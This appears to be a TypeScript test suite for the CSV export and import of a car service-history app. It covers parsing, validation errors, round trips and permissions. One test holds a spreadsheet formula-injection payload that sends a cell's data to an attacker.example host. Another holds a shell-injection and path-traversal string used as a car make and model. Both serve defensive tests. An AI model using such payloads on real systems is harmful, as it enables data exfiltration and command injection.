import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';
import { CsvSyntaxError, formatCsv, parseCsv } from '../src/domain/csv.ts';
import { historyFileName, readHistoryCsv } from '../src/domain/service-history-csv.ts';
import { HttpError } from '../src/errors.ts';
import { api, forEachDatabase, startServer, type Session, type TestServer } from './helpers.ts';

const HEADER = 'record,date,odometer_km,part_type,part_name,part_description,cost,shop,notes';

describe('CSV', () => {
  it('reads quoted commas, doubled quotes and line breaks, with the line each row starts on, empty lines skipped', () => {
    const text = 'a,"b,c"\r\n"say ""hi""","two\nlines"\n\nlast,\r\n';
    assert.deepEqual(
      [...parseCsv(text)],
      [
        { line: 1, fields: ['a', 'b,c'] },
        { line: 2, fields: ['say "hi"', 'two\nlines'] },
        { line: 5, fields: ['last', ''] },
      ],
    );
  });

  it('writes what it reads back, each row ended by CRLF', () => {
    const rows = [['plain', 'com,ma', 'quo"te', 'cr\rlf\r\n', 'lf\n', '']];
    const text = formatCsv(rows);
    assert.equal(text, 'plain,"com,ma","quo""te","cr\rlf\r\n","lf\n",\r\n');
    assert.deepEqual(
      [...parseCsv(text)].map((row) => row.fields),
      rows,
    );
  });

  const broken: [string, string, number][] = [
    ['a quoted field left open', 'a\n"open,b\nc', 2],
    ['text after a closing quote', 'a\n"x"y', 2],
    ['a quote inside an unquoted field', 'a\n"multi\nline"\nhe said "no"', 4],
  ];
  for (const [name, text, line] of broken) {
    it(`refuses ${name}, naming its line`, () => {
      assert.throws(
        () => [...parseCsv(text)],
        (error) => error instanceof CsvSyntaxError && error.line === line,
      );
    });
  }
});

describe('service history files', () => {
  const names: [string, string, string][] = [
    ['Mercedes-Benz', 'C 200', 'Mercedes-Benz-C-200-service-history.csv'],
    ['Škoda', 'Octavia RS', 'Skoda-Octavia-RS-service-history.csv'],
    ['"; rm -rf', '../x', 'rm-rf-x-service-history.csv'],
    ['日産', 'フェアレディ', 'car-service-history.csv'],
  ];
  for (const [make, model, file] of names) {
    it(`names the export of ${make} ${model} ${file}`, () => assert.equal(historyFileName(make, model), file));
  }

  const refused = (text: string) => {
    try {
      readHistoryCsv(text);
    } catch (error) {
      if (error instanceof HttpError) return error.detail;
      throw error;
    }
    assert.fail('the file was accepted');
  };
  const row = (fields: string) => `${HEADER}\n1,2024-05-01,1000,ENGINE_OIL,,,,,\n${fields}\n`;

  const refusals: [string, string, string][] = [
    [
      'an odometer with decimals',
      row('2,2024-05-02,12.5,COOLANT,,,,,'),
      'Row 3: odometer must be a whole number from 0 to 10,000,000',
    ],
    [
      'a negative odometer',
      row('2,2024-05-02,-1,COOLANT,,,,,'),
      'Row 3: odometer must be a whole number from 0 to 10,000,000',
    ],
    ['an impossible date', row('2,2024-02-30,1,COOLANT,,,,,'), 'Row 3: date must be a calendar date (YYYY-MM-DD)'],
    [
      'a date in another format',
      row('2,01/05/2024,1,COOLANT,,,,,'),
      'Row 3: date must be a calendar date (YYYY-MM-DD)',
    ],
    [
      'an unknown part type',
      row('2,2024-05-02,1,Wipers,,,,,'),
      'Row 3: part_type must be a part type code (ENGINE_OIL, …), its name in English, or ITEM',
    ],
    [
      'a cost with three decimals',
      row('2,2024-05-02,1,COOLANT,,,1.005,,'),
      'Row 3: cost must be a number from 0 to 1,000,000 with at most two decimals',
    ],
    [
      'a cost with a currency sign',
      row('2,2024-05-02,1,COOLANT,,,$12,,'),
      'Row 3: cost must be a number from 0 to 1,000,000 with at most two decimals',
    ],
    [
      'a long shop',
      row(`2,2024-05-02,1,COOLANT,,,,${'s'.repeat(101)},`),
      'Row 3: shop must be at most 100 characters long',
    ],
    [
      'a long part name',
      row(`2,2024-05-02,1,COOLANT,${'n'.repeat(101)},,,,`),
      'Row 3: part_name must be at most 100 characters long',
    ],
    [
      'rows of one record on other dates',
      row('1,2024-05-02,1000,COOLANT,,,,,'),
      'Row 3: date differs from row 2, the first row of record 1',
    ],
    [
      'rows of one record at other costs',
      row('1,2024-05-01,1000,COOLANT,,,5,,'),
      'Row 3: cost differs from row 2, the first row of record 1',
    ],
    [
      'a row longer than the header',
      row('2,2024-05-02,1,COOLANT,,,,,,extra'),
      'Row 3: the row has more fields than the header',
    ],
    ['a missing column', 'date,part_type\n2024-05-01,COOLANT\n', 'The file has no odometer_km column'],
    [
      'an unknown column',
      'date,odometer_km,part_type,mileage\n',
      'Row 1: column 4 is not one of record, date, odometer_km, part_type, part_name, part_description, cost, shop, notes',
    ],
    ['a column twice', 'date,odometer_km,part_type,date\n', 'Row 1: the column date appears twice'],
    [
      'an empty file',
      '',
      'The file is empty: its first row names the columns (record, date, odometer_km, part_type, part_name, part_description, cost, shop, notes)',
    ],
    [
      'a quote left open',
      `${HEADER}\n1,2024-05-01,1000,ENGINE_OIL,"Filter,,,,\n`,
      'Row 2: a quoted field is not closed',
    ],
    [
      'the line after a multi-line note',
      `${HEADER}\n1,2024-05-01,1,OTHER,,,,,"a\nb"\n2,2024-05-01,x,OTHER,,,,,\n`,
      'Row 4: odometer must be a whole number from 0 to 10,000,000',
    ],
  ];
  for (const [name, text, detail] of refusals) {
    it(`refuses ${name}`, () => assert.equal(refused(text), detail));
  }

  it('refuses a 51st part of a record and a 1,001st record', () => {
    const parts = Array.from({ length: 51 }, () => '1,2024-05-01,1,OTHER,,,,,').join('\n');
    assert.equal(refused(`${HEADER}\n${parts}\n`), 'Row 52: a record has at most 50 parts');
    const records = Array.from({ length: 1001 }, (_, index) => `${index},2024-05-01,1,OTHER,,,,,`).join('\n');
    assert.equal(refused(`${HEADER}\n${records}\n`), 'Row 1002: a file holds at most 1,000 records');
  });

  it('reads columns in any order, codes and English names in any case, blank cells as none, rows grouped by record', () => {
    const records = readHistoryCsv(
      '\ufeffDate , odometer_km,part_type,part_name,record,cost\r\n' +
        '2024-05-01,1000,engine oil, 5W-30 ,a,49.90\r\n' +
        '2023-01-01,900,Timing belt/chain,,,\r\n' +
        '2024-05-01,1000,other,,a,49.9\r\n',
    );
    assert.deepEqual(records, [
      {
        date: '2024-05-01',
        odometer: 1000,
        costCents: 4990,
        shop: null,
        notes: null,
        parts: [
          { type: 'ENGINE_OIL', name: '5W-30', description: null },
          { type: 'OTHER', name: null, description: null },
        ],
      },
      {
        date: '2023-01-01',
        odometer: 900,
        costCents: null,
        shop: null,
        notes: null,
        parts: [{ type: 'TIMING_SYSTEM', name: null, description: null }],
      },
    ]);
  });

  it('makes each row a record of its own without a record column', () => {
    const records = readHistoryCsv('date,odometer_km,part_type\n2024-05-01,1,COOLANT\n2024-05-01,1,COOLANT\n');
    assert.equal(records.length, 2);
  });
});

interface Record {
  id?: string;
  date: string;
  odometer: number;
  parts: { type: string; name: string | null; description: string | null }[];
  cost: number | null;
  shop: string | null;
  notes: string | null;
  receipts?: { id: string }[];
}

forEachDatabase((db) =>
  describe(`service history export and import (${db.name})`, () => {
    let server: TestServer;
    let owner: Session;
    let other: Session;

    before(async () => {
      server = await startServer(db);
      owner = await server.signIn('csv.owner@example.com', 'Owner');
      other = await server.signIn('csv.other@example.com', 'Other');
    });
    after(async () => server.close());

    const call = (method: string, path: string, body?: unknown, session: Session = owner) =>
      api(server.url, method, path, { token: session.accessToken, body });
    const postCsv = (carId: string, csv: string, query = '', session: Session = owner) =>
      api(server.url, 'POST', `/api/cars/${carId}/maintenance.csv${query}`, {
        token: session.accessToken,
        raw: csv,
        contentType: 'text/csv; charset=utf-8',
      });
    async function addCar(make = 'Mercedes-Benz', model = 'C 200', currentOdometer = 1000): Promise<string> {
      const car = await call('POST', '/api/cars', { make, model, year: 2015, currentOdometer });
      return (car.json as { id: string }).id;
    }
    const history = async (carId: string) => (await call('GET', `/api/cars/${carId}/maintenance`)).json as Record[];
    const withoutIds = (records: Record[]) => records.map(({ id: _id, receipts: _receipts, ...rest }) => rest);

    const HARD = [
      {
        date: '2024-05-01',
        odometer: 52000,
        parts: [
          { type: 'ENGINE_OIL', name: 'Castrol, 5W-30', description: 'the "good" one' },
          { type: 'OTHER', name: 'Wipers', description: null },
        ],
        cost: 123.45,
        shop: 'Müller & Söhne, Köln',
        notes: 'Line one\nline two, with "quotes"',
      },
      // A lone CR, as pasted from an old Mac: a row's end unless it is quoted.
      { date: '2024-05-01', odometer: 52001, parts: [{ type: 'COOLANT' }], cost: 0.1, notes: 'Topped up\rcheck again' },
      { date: '2020-02-29', odometer: 31000, parts: [{ type: 'TIMING_SYSTEM', name: null }], cost: 1000000 },
    ];

    it('exports newest first, a row per part, escaped, and imports the same file into the same history', async () => {
      const source = await addCar();
      for (const record of [...HARD].reverse()) {
        assert.equal((await call('POST', `/api/cars/${source}/maintenance`, record)).status, 201);
      }
      const exported = await api(server.url, 'GET', `/api/cars/${source}/maintenance.csv`, {
        token: owner.accessToken,
      });
      assert.equal(exported.status, 200);
      assert.equal(exported.headers.get('content-type'), 'text/csv; charset=utf-8');
      assert.equal(
        exported.headers.get('content-disposition'),
        'attachment; filename="Mercedes-Benz-C-200-service-history.csv"',
      );
      assert.equal(
        exported.text,
        [
          HEADER,
          '1,2024-05-01,52001,COOLANT,,,0.10,,"Topped up\rcheck again"',
          '2,2024-05-01,52000,ENGINE_OIL,"Castrol, 5W-30","the ""good"" one",123.45,"Müller & Söhne, Köln","Line one\nline two, with ""quotes"""',
          '2,2024-05-01,52000,OTHER,Wipers,,123.45,"Müller & Söhne, Köln","Line one\nline two, with ""quotes"""',
          '3,2020-02-29,31000,TIMING_SYSTEM,,,1000000.00,,',
          '',
        ].join('\r\n'),
      );

      const target = await addCar('Volvo', 'V70', 10);
      const imported = await postCsv(target, exported.text);
      assert.equal(imported.status, 201, imported.text);
      const added = (imported.json as { records: Record[] }).records;
      assert.ok(added.every((record) => typeof record.id === 'string' && record.receipts?.length === 0));
      assert.deepEqual(withoutIds(await history(target)), withoutIds(await history(source)));
      assert.deepEqual(withoutIds(added), withoutIds(await history(target)));
      const again = await api(server.url, 'GET', `/api/cars/${target}/maintenance.csv`, { token: owner.accessToken });
      assert.equal(again.text, exported.text);
      assert.equal(again.headers.get('content-disposition'), 'attachment; filename="Volvo-V70-service-history.csv"');
    });

    it('writes texts a spreadsheet would run as formulas behind a quote mark, and reads them back as they were', async () => {
      const source = await addCar();
      const texts = [
        '=HYPERLINK("http://attacker.example/?d="&A1,"receipt")',
        '+1',
        '-2 mm',
        '@SUM(A1)',
        "'=quoted",
        "'plain",
      ];
      const record = {
        date: '2024-05-01',
        odometer: 52000,
        parts: texts.map((name) => ({ type: 'OTHER', name, description: name })),
        shop: '=1+1',
        notes: '-notes',
      };
      assert.equal((await call('POST', `/api/cars/${source}/maintenance`, record)).status, 201);
      const exportOf = async (carId: string) =>
        (await api(server.url, 'GET', `/api/cars/${carId}/maintenance.csv`, { token: owner.accessToken })).text;
      const exported = await exportOf(source);
      const cells = exported
        .split('\r\n')
        .slice(1, -1)
        .map((row) => row.split(/,(?=(?:[^"]*"[^"]*")*[^"]*$)/));
      assert.deepEqual(
        cells.map((row) => row[4]),
        [
          `"'=HYPERLINK(""http://attacker.example/?d=""&A1,""receipt"")"`,
          "'+1",
          "'-2 mm",
          "'@SUM(A1)",
          "''=quoted",
          "'plain",
        ],
      );
      assert.ok(cells.every((row) => row[7] === "'=1+1" && row[8] === "'-notes"));

      const target = await addCar('Volvo', 'V70', 10);
      assert.equal((await postCsv(target, exported)).status, 201);
      assert.deepEqual(withoutIds(await history(target)), withoutIds(await history(source)));
      assert.equal(await exportOf(target), exported);
    });

    it("raises the car's odometer and keeps its report and readings as records logged one by one would", async () => {
      const carId = await addCar('Volvo', 'V70', 10);
      const csv = `${HEADER}\n1,2024-05-01,52000,ENGINE_OIL,,,,,\n2,2023-05-01,40000,ENGINE_OIL,,,,,\n2,2023-05-01,40000,COOLANT,,,,,\n`;
      assert.equal((await postCsv(carId, csv)).status, 201);
      const report = (await call('GET', `/api/cars/${carId}/service-status`)).json as {
        odometer: number;
        all: { type: string; lastServicedDate: string | null }[];
      };
      assert.equal(report.odometer, 52000);
      const last = Object.fromEntries(report.all.map((entry) => [entry.type, entry.lastServicedDate]));
      assert.equal(last.ENGINE_OIL, '2024-05-01');
      assert.equal(last.COOLANT, '2023-05-01');
      const readings = await server.app.db
        .selectFrom('odometer_readings')
        .select(['date', 'odometer'])
        .where('car_id', '=', carId)
        .where('maintenance_id', 'is not', null)
        .orderBy('date')
        .execute();
      assert.deepEqual(
        readings.map((row) => [row.date, Number(row.odometer)]),
        [
          ['2023-05-01', 40000],
          ['2024-05-01', 52000],
        ],
      );
    });

    it("keeps the file's order of records on one date and odometer", async () => {
      const carId = await addCar();
      const csv = [
        HEADER,
        '1,2024-05-01,100,COOLANT,,,,,',
        '2,2024-05-01,100,ENGINE_OIL,,,,,',
        '3,2024-05-01,100,OTHER,,,,,',
        '',
      ];
      assert.equal((await postCsv(carId, csv.join('\r\n'))).status, 201);
      const exported = await api(server.url, 'GET', `/api/cars/${carId}/maintenance.csv`, { token: owner.accessToken });
      assert.equal(exported.text, csv.join('\r\n'));
    });

    it('previews a dry run without adding anything', async () => {
      const carId = await addCar();
      const csv = `${HEADER}\n1,2024-05-01,52000,ENGINE_OIL,Filter,,19.99,Shop,\n`;
      const preview = await postCsv(carId, csv, '?dryRun=true');
      assert.equal(preview.status, 200);
      assert.deepEqual(preview.json, {
        records: [
          {
            date: '2024-05-01',
            odometer: 52000,
            parts: [{ type: 'ENGINE_OIL', name: 'Filter', description: null }],
            cost: 19.99,
            shop: 'Shop',
            notes: null,
          },
        ],
      });
      assert.deepEqual(await history(carId), []);
      const car = (await call('GET', `/api/cars/${carId}`)).json as { currentOdometer: number };
      assert.equal(car.currentOdometer, 1000);
    });

    it('refuses a file with one bad row, naming it, and adds none of the others', async () => {
      const carId = await addCar();
      const csv = `${HEADER}\n1,2024-05-01,52000,ENGINE_OIL,,,,,\n2,2024-04-01,51000,COOLANT,,,,,\n3,2024-03-01,5.5,COOLANT,,,,,\n`;
      for (const query of ['', '?dryRun=true']) {
        const answer = await postCsv(carId, csv, query);
        assert.equal(answer.status, 400);
        assert.equal(
          (answer.json as { detail: string }).detail,
          'Row 4: odometer must be a whole number from 0 to 10,000,000',
        );
      }
      assert.deepEqual(await history(carId), []);
    });

    for (const [name, lineBreak] of [
      ['LF', '\n'],
      ['CRLF', '\r\n'],
      ['CR', '\r'],
    ] as const) {
      it(`names the file's line of a bad row after a quoted ${name} in a note`, async () => {
        const carId = await addCar();
        const csv = `${HEADER}\r\n1,2024-05-01,52000,ENGINE_OIL,,,,,"one${lineBreak}two"\r\n2,2024-03-01,5.5,COOLANT,,,,,\r\n`;
        const answer = await postCsv(carId, csv);
        assert.equal(answer.status, 400);
        assert.equal(
          (answer.json as { detail: string }).detail,
          'Row 4: odometer must be a whole number from 0 to 10,000,000',
        );
      });
    }

    it("takes only text/csv of at most 1 MB, for the caller's own car", async () => {
      const carId = await addCar();
      const csv = `${HEADER}\n1,2024-05-01,52000,ENGINE_OIL,,,,,\n`;
      const json = await call('POST', `/api/cars/${carId}/maintenance.csv`, { csv });
      assert.equal(json.status, 415);
      const latin1 = await api(server.url, 'POST', `/api/cars/${carId}/maintenance.csv`, {
        token: owner.accessToken,
        raw: csv,
        contentType: 'text/csv; charset=iso-8859-1',
      });
      assert.equal(latin1.status, 400);
      const nul = await postCsv(carId, `${HEADER}\n1,2024-05-01,52000,OTHER,a\u0000b,,,,\n`);
      assert.equal(nul.status, 400);
      assert.match((nul.json as { detail: string }).detail, /NUL/);
      const blank = await postCsv(carId, `${HEADER}\n${'\n'.repeat(1024 * 1024 - HEADER.length - 2)}`);
      assert.equal(blank.status, 201);
      assert.deepEqual(blank.json, { records: [] });
      const large = `${HEADER}\n${'1,2024-05-01,52000,OTHER,,,,,'.padEnd(1000, ' ')}\n`.repeat(1100);
      assert.equal((await postCsv(carId, large)).status, 413);
      assert.equal((await postCsv(carId, csv, '', other)).status, 404);
      assert.equal(
        (await api(server.url, 'GET', `/api/cars/${carId}/maintenance.csv`, { token: other.accessToken })).status,
        404,
      );
      assert.deepEqual(await history(carId), []);
    });
  }),
);
